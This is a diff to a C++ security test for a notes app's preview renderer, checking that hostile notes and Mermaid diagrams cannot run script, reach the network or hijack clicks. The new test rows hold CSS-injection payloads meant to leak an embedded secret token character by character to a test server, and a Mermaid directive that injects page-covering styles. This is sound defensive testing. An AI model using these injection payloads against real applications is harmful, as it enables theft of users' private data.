@@ -1,8 +1,9 @@
 // Pages that show one document and could reach another or the network: a
-// document's own HTML page, a note's hover card over a hostile note, and a
-// note with a link laid over the whole preview. None runs script; nothing
-// leaves for the network; the desktop opens only the address of the link the
-// user's real click landed on, once.
+// document's own HTML page, a note's hover card over a hostile note, a note
+// with a link laid over the whole preview, a note whose styles read a note it
+// embeds, and a diagram whose directive brings styles of its own. None runs
+// script; nothing leaves for the network; the desktop opens only the address
+// of the link the user's real click landed on, once.
 #include "preview/MarkdownPageRender.h"
 #include "preview/PreviewPageScripts.h"
 #include "preview/PreviewPages.h"
@@ -33,12 +34,15 @@ namespace {
 constexpr int LoadTimeoutMs = 60000;
 
 // A vault with a note holding a secret, a script and an image at its root,
-// and a folder of documents with an image of its own.
+// and a folder of documents with an image of its own. The shared vault, as
+// embedded notes are found in it; closed again at the end.
 struct HostileVault
 {
     QTemporaryDir dir;
     QString root;
-    VaultManager vault;
+    VaultManager &vault = VaultManager::shared();
+
+    ~HostileVault() { vault.closeVault(); }
 
     HostileVault()
     {
@@ -73,6 +77,10 @@ struct DocumentPage
     // What the user clicks, and the one address that may then open.
     QString clicked;
     QString opens;
+    // What must hold once the page has drawn (in the program's world), and
+    // after the page was looked at ("" for nothing).
+    QString drawn;
+    QString seen;
 };
 
 // Every row holds the ways it would reach the opener or the network: the
@@ -101,6 +109,29 @@ QList<DocumentPage> documentPages()
          "z-index:2147483647\"></a>\n\n<a class=\"wikilink\" href=\"Secret\" style=\"position:fixed;inset:0;display:block\">"
          "</a>\n\n[Innocent](https://example.com/clicked) and [other](@ORIGIN@/other)\n",
          false, QString(), "a[href=\"https://example.com/clicked\"]", "https://example.com/clicked"},
+        {"an embedded note",
+         "# Embedding\n\n![[Secret]]\n\n<style>[title^=\"S\"]::after { content: url(@ORIGIN@/leak-S); }"
+         " [title^=\"SE\"] { background-image: image-set(\"@ORIGIN@/leak-SE\" 1x); }"
+         " [title^=\"SEC\"] { cursor: u\\72l(//127.0.0.1:1/x), auto; --leak: url(@ORIGIN@/leak-var); }"
+         " .embed-note { opacity: 0.01; }</style>\n\n[a link](https://example.com/clicked)\n",
+         false, QString(), "a[href=\"https://example.com/clicked\"]", "https://example.com/clicked",
+         "document.body.innerHTML.indexOf('SECRET-TOKEN') >= 0"},
+        {"a diagram's directive",
+         "# Diagram\n\n```mermaid\n%%{init: {\"fontFamily\": \"x; position: fixed; top: 0; left: 0; width: 100vw;"
+         " height: 100vh; z-index: 2147483647; background: url(@ORIGIN@/leak-font)\","
+         " \"altFontFamily\": \"y; background: url(@ORIGIN@/leak-alt)\","
+         " \"themeCSS\": \"& { position: fixed; inset: 0; } .node rect { fill: url(@ORIGIN@/leak-css); }\"}}%%\n"
+         "graph TD\nA-->B\n```\n\n"
+         "```mermaid\n%%{init: {\"theme\": \"base\", \"themeVariables\": {\"primaryColor\": \"#00ff00\"}}}%%\n"
+         "graph TD\nC-->D\n```\n\n[a link](https://example.com/clicked)\n",
+         false, QString(), "a[href=\"https://example.com/clicked\"]", "https://example.com/clicked",
+         "document.querySelectorAll('pre.mermaid svg .node rect').length > 0"
+         " && document.querySelectorAll('pre.mermaid svg').length === 2",
+         // The diagram's colours are its own to choose; its style cannot
+         // lay it over the page.
+         "getComputedStyle(document.querySelectorAll('pre.mermaid')[1].querySelector('.node rect')).fill"
+         " === 'rgb(0, 255, 0)' && Array.prototype.every.call(document.querySelectorAll('pre.mermaid svg'),"
+         " function (svg) { return getComputedStyle(svg).position === 'static'; })"},
     };
 }
 
@@ -145,6 +176,8 @@ TEST(DocumentPageSafetyTest, NoPageRunsScriptOrReachesOutWithoutTheClickOnItsLin
         ASSERT_TRUE(waitUntil([&] { return inOwnWorld("Array.from(document.images).every(function (i) { return i.complete; })")
                                                .toBool(); },
                               LoadTimeoutMs));
+        if (!row.drawn.isEmpty())
+            ASSERT_TRUE(waitUntil([&] { return inOwnWorld(row.drawn).toBool(); }, LoadTimeoutMs));
 
         if (!row.hovered.isEmpty()) {
             // The page reports the hover as its wikilink script does; the
@@ -159,21 +192,27 @@ TEST(DocumentPageSafetyTest, NoPageRunsScriptOrReachesOutWithoutTheClickOnItsLin
                       QStringLiteral("-1 true"));
             EXPECT_EQ(inOwnWorld("getComputedStyle(document.querySelector('.wikilink-preview')).opacity").toString(),
                       QStringLiteral("1"));
-            // Style is worked out, then one image the test asks for: the
-            // server hears it after anything the card's style asked for.
-            inOwnWorld("window._tpHoverCard.root.querySelectorAll('*').forEach(function (e) {"
-                       " getComputedStyle(e, '::before').content; }); document.body.offsetHeight;");
-            evaluateInPage(coordinator, "var i = new Image(); i.src = '" + server.origin() + "/sentinel'; window.__sentinel = i;");
+        }
+        if (!row.seen.isEmpty())
+            EXPECT_TRUE(inOwnWorld(row.seen).toBool()) << row.seen.toStdString();
+        if (row.documentHTML) {
+            EXPECT_TRUE(server.requests().isEmpty()) << server.requests().constFirst().path.toStdString();
+        } else {
+            // Style is worked out (the page's and the card's, generated
+            // content too), then one image the test asks for: the server
+            // hears it after anything a style asked for.
+            inOwnWorld("(function (roots) { roots.forEach(function (root) { root.querySelectorAll('*').forEach(function (e) {"
+                       " getComputedStyle(e).backgroundImage; getComputedStyle(e, '::before').content;"
+                       " getComputedStyle(e, '::after').content; }); }); document.body.offsetHeight; })"
+                       "([document].concat(window._tpHoverCard ? [window._tpHoverCard.root] : []))");
+            inOwnWorld("var i = new Image(); i.src = '" + server.origin() + "/sentinel'; window.__sentinel = i;");
             ASSERT_TRUE(waitUntil([&] { return server.requests().size() >= 1; }, LoadTimeoutMs));
-            ASSERT_TRUE(waitUntil([&] { return evaluateInPage(coordinator, "window.__sentinel.complete").toBool(); },
-                                  LoadTimeoutMs));
+            ASSERT_TRUE(waitUntil([&] { return inOwnWorld("window.__sentinel.complete").toBool(); }, LoadTimeoutMs));
             QCoreApplication::processEvents();
             QStringList paths;
             for (const LoopbackHttpServer::Request &request : server.requests())
                 paths << QString::fromLatin1(request.path);
             EXPECT_EQ(paths, QStringList{QStringLiteral("/sentinel")});
-        } else {
-            EXPECT_TRUE(server.requests().isEmpty()) << server.requests().constFirst().path.toStdString();
         }
         if (row.documentHTML) {
             // Its own folder's image shows; the vault's around it does not.
